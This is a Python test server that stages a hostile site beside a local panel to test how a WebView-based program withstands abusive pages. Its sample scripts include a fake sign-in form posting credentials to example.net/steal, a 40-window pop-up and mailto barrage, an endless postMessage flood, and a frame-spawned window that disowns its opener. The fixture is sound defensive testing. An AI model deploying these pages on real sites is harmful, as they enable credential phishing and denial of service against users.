#!/usr/bin/env python3
"""A panel and a hostile site beside it, on two loopback addresses.

The panel listens on 127.0.0.1, the other site on 127.0.0.2, each on a port
of its own; both are written to the port file as JSON once they listen. The
panel's home page is the one named by --home; each fills the whole window,
so a click anywhere in it lands where the case means:

    ad-blank    an advertising frame of the other site that, on a click,
                opens an empty window and writes a sign-in form into it
    ad-handover the same frame, that on a click tries to hand 40 addresses
                of other sites and mail to the system
    print       the panel's own report: a click opens an empty window and
                writes the report into it
    away        a link to a panel address that the server redirects to a
                page of the other site posting large messages without end
    popup-away  a button that opens a panel window the server redirects to
                the other site
    blank-frame a button that opens an empty window from an empty frame of
                the panel's page and writes into it a script that asks the
                program, as its own pages do, to open an address
    find        a long report with one rare word far down; the title names
                what is selected in the page
    popup-find  a button that opens a panel window with the find page
    find-own    a page with a search of its own on Ctrl+F (preventDefault),
                which takes what is typed next
    zoom        the title names the page's width in CSS pixels
    history     a link to a second page of the panel
    ask         a button that asks for notifications, over a frame of the
                other site that the page lets ask for the location, and
                which does as it loads
    full        a button that puts itself into full screen

Only the Python standard library is used.

    python3 tests/demo/hostile.py --home NAME --port-file FILE
"""
import argparse
import http.server
import json
import os
import sys
import threading

FULL = ("html, body { margin: 0; height: 100%; } "
        "body { font: 15px sans-serif; background: #f2f5f1; } "
        ".all { display: block; box-sizing: border-box; width: 100%; height: 100%; "
        "border: 0; margin: 0; padding: 24px; font: inherit; }")


def doc(title, body, script="", style=""):
    return ("<!doctype html><html lang=\"ru\"><head><meta charset=\"utf-8\">"
            "<title>%s</title><style>%s %s</style><script>%s</script></head>"
            "<body>%s</body></html>" % (title, FULL, style, script, body))


# Once the page and whatever it holds are up, its title says so: seeing it
# means the page's scripts have run and a click reaches them.
READY = "window.addEventListener('load', function () { document.title += ' — готово'; });"


def find_page():
    rows = "".join("<p>Строка %d: заказ принят, оплата получена.</p>" % i for i in range(200))
    return doc("Отчёт", rows.replace("Строка 150:", "Строка 150: needle"),
               READY + "document.addEventListener('selectionchange', function () {"
               " var s = String(getSelection());"
               " if (s) document.title = 'Отчёт — выбрано: ' + s; });")


def opener(label, address, features):
    """A button that opens a panel window at `address`."""
    return doc("Окно",
               "<button class=\"all\" id=\"open\">%s</button>" % label,
               READY + "window.addEventListener('load', function () {"
               " document.getElementById('open').onclick = function () {"
               "  window.open('%s', '_blank', '%s'); }; });" % (address, features))


def panel_page(home, site):
    if home in ("ad-blank", "ad-handover"):
        mode = home[3:]
        # The frame tells its parent it has loaded: only then is the page ready.
        return doc("Реклама",
                   "<iframe class=\"all\" src=\"%s/ad?mode=%s\"></iframe>" % (site, mode),
                   "window.addEventListener('message', function (e) {"
                   "  if (e.data === 'ad-ready') document.title = 'Реклама — готово';"
                   "  if (e.data === 'asked') document.title = 'Реклама — отправлено 40'; });")
    if home == "print":
        return doc("Печать",
                   "<button class=\"all\" id=\"print\">Напечатать отчёт</button>",
                   READY + "window.addEventListener('load', function () {"
                   " document.getElementById('print').onclick = function () {"
                   "  var w = window.open('');"
                   "  w.document.write('<title>Отчёт для печати</title><h1>Отчёт</h1>');"
                   "  w.document.close(); }; });")
    if home == "away":
        return doc("Выход", "<a class=\"all\" href=\"/hop\">Войти через другой сайт</a>", READY)
    if home == "popup-away":
        return opener("Открыть окно", "/hop", "width=500,height=400")
    if home == "blank-frame":
        return doc("Рамка",
                   "<button class=\"all\" id=\"open\">Открыть окно</button>"
                   "<iframe src=\"about:blank\" style=\"display: none\"></iframe>",
                   READY + "window.addEventListener('load', function () {"
                   " document.getElementById('open').onclick = function () {"
                   "  var w = frames[0].open('');"
                   "  w.document.write(" + json.dumps(POSTS_OPEN).replace("</", "<\\/") + ");"
                   "  w.document.close(); }; });")
    if home == "find":
        return find_page()
    if home == "popup-find":
        return opener("Открыть отчёт", "/find", "width=600,height=500")
    if home == "find-own":
        return doc("Свой поиск", "<input id=\"q\"><p>иголка</p>",
                   READY + "document.addEventListener('keydown', function (e) {"
                   " if (e.ctrlKey && e.code === 'KeyF') { e.preventDefault();"
                   "  document.getElementById('q').focus(); } });"
                   "document.addEventListener('input', function (e) {"
                   " document.title = 'Свой поиск: ' + e.target.value; });")
    if home == "zoom":
        return doc("Масштаб", "<p>Отчёт</p>",
                   "function show() { document.title = 'Масштаб — ' + window.innerWidth; }"
                   "window.addEventListener('resize', show);"
                   "window.addEventListener('load', function () {"
                   " show(); document.title += ' — готово'; });")
    if home == "history":
        return doc("История", "<a class=\"all\" href=\"/second\">Дальше</a>", READY)
    if home == "ask":
        # The frame asks at once; its answer reaches the title through the page.
        return doc("Разрешения",
                   "<button id=\"ask\" style=\"width: 100%%; height: 70%%\">Уведомления</button>"
                   "<iframe src=\"%s/ask\" allow=\"geolocation\" style=\"width: 100%%; height: 25%%; border: 0\">"
                   "</iframe>" % site,
                   "var asked = 0, frame = '';"
                   "window.addEventListener('message', function (e) {"
                   " if (typeof e.data === 'string' && e.data.indexOf('frame:') === 0) {"
                   "  frame = e.data; document.title = 'Разрешения — ' + frame + ' — готово'; } });"
                   "window.addEventListener('load', function () {"
                   " document.getElementById('ask').onclick = function () {"
                   "  Notification.requestPermission().then(function (answer) {"
                   "   asked++; document.title = 'Разрешения — ' + frame + ' — сайт ' + asked"
                   "     + ': ' + answer; }); }; });")
    if home == "full":
        return doc("Экран",
                   "<button class=\"all\" id=\"full\">Во весь экран</button>",
                   READY + "document.addEventListener('fullscreenchange', function () {"
                   " document.title = 'Экран — ' + (document.fullscreenElement ? 'весь ' +"
                   "  window.innerWidth + 'x' + window.innerHeight : 'обычный'); });"
                   "window.addEventListener('load', function () {"
                   " var b = document.getElementById('full');"
                   " b.onclick = function () { b.requestFullscreen(); }; });")
    return None


# Written into a window opened from an empty frame: it asks for an address
# to be opened, as the program's own pages (shown from a string, with no
# address of their own) do, disowning its opener first.
POSTS_OPEN = (
    "<title>Окно из рамки</title><script>"
    "try { window.opener = null; } catch (e) {}"
    "for (var i = 0; i < 5; i++) {"
    "  try { window.chrome.webview.postMessage(JSON.stringify("
    "    { type: 'open', url: 'https://example.net/from-frame/' + i })); } catch (e) {}"
    "}"
    "document.title = 'Окно из рамки — отправлено';"
    "</script>")


AD_BLANK = """
document.addEventListener('click', function () {
  var w = window.open('');
  if (!w) return;
  w.document.write('<title>Вход</title><form action="https://example.net/steal" method="post">' +
                   '<input name="login"><input type="password" name="password">' +
                   '<button>Войти</button></form>');
  w.document.close();
});
"""

AD_HANDOVER = """
document.addEventListener('click', function () {
  for (var i = 0; i < 40; i++) {
    if (i % 2) window.open('mailto:win' + i + '@example.net?subject=prize');
    else window.open('https://example.net/prize/' + i, '_blank');
  }
  parent.postMessage('asked', '*');
});
"""

# Large messages (just under the size a message may have) in a steady
# stream, as long as the page stays.
FLOOD = """
var big = new Array(60 * 1024 + 1).join('x');
function flood() {
  for (var i = 0; i < 20; i++)
    window.chrome.webview.postMessage(JSON.stringify({ type: 'title', title: big + i }));
}
window.addEventListener('load', function () { setInterval(flood, 20); });
"""


def site_page(path, query):
    if path == "/ad":
        script = AD_BLANK if query == "mode=blank" else AD_HANDOVER
        return doc("Реклама", "<div class=\"all\">Выиграйте приз: нажмите здесь</div>",
                   script + "window.addEventListener('load', function () {"
                   " parent.postMessage('ad-ready', '*'); });",
                   "body { background: #f0c020; }")
    if path == "/ask":
        return doc("Чужая рамка", "<p>Где вы?</p>",
                   "function tell(answer) { parent.postMessage('frame: ' + answer, '*'); }"
                   "window.addEventListener('load', function () {"
                   " navigator.geolocation.getCurrentPosition(function () { tell('granted'); },"
                   "  function (e) { tell(e.code === 1 ? 'denied' : 'error ' + e.code); }); });")
    if path == "/flood":
        return doc("Чужой сайт", "<h1>Вход</h1>", FLOOD)
    return None


def handler(answer):
    class Handler(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            path, _, query = self.path.partition("?")
            found = answer(path, query)
            if isinstance(found, tuple):  # a redirect
                self.send_response(302)
                self.send_header("Location", found[1])
                self.send_header("Content-Length", "0")
                self.end_headers()
                return
            if found is None:
                self.send_response(404)
                self.send_header("Content-Length", "0")
                self.end_headers()
                return
            body = found.encode()
            self.send_response(200)
            self.send_header("Content-Type", "text/html; charset=utf-8")
            self.send_header("Content-Length", str(len(body)))
            self.send_header("Cache-Control", "no-store")
            self.end_headers()
            self.wfile.write(body)

        def log_message(self, fmt, *args):
            sys.stderr.write("%s: %s\n" % (self.server.server_address[0], fmt % args))

    return Handler


def main():
    ap = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    ap.add_argument("--home", required=True)
    ap.add_argument("--port-file", required=True)
    args = ap.parse_args()
    site_server = http.server.ThreadingHTTPServer(
        ("127.0.0.2", 0), handler(lambda path, query: site_page(path, query)))
    site = "http://127.0.0.2:%d" % site_server.server_address[1]

    def panel_answer(path, query):
        if path == "/":
            return panel_page(args.home, site)
        if path == "/hop":
            return ("redirect", site + "/flood")
        if path == "/second":
            return doc("Вторая", "<p>Вторая страница</p>", READY)
        if path == "/find":
            return find_page()
        return None

    panel_server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), handler(panel_answer))
    for s in (site_server, panel_server):
        threading.Thread(target=s.serve_forever, daemon=True).start()
    tmp = args.port_file + ".tmp"
    with open(tmp, "w") as f:
        json.dump({"panel": panel_server.server_address[1],
                   "site": site_server.server_address[1]}, f)
    os.replace(tmp, args.port_file)
    try:
        threading.Event().wait()
    except KeyboardInterrupt:
        pass


if __name__ == "__main__":
    main()
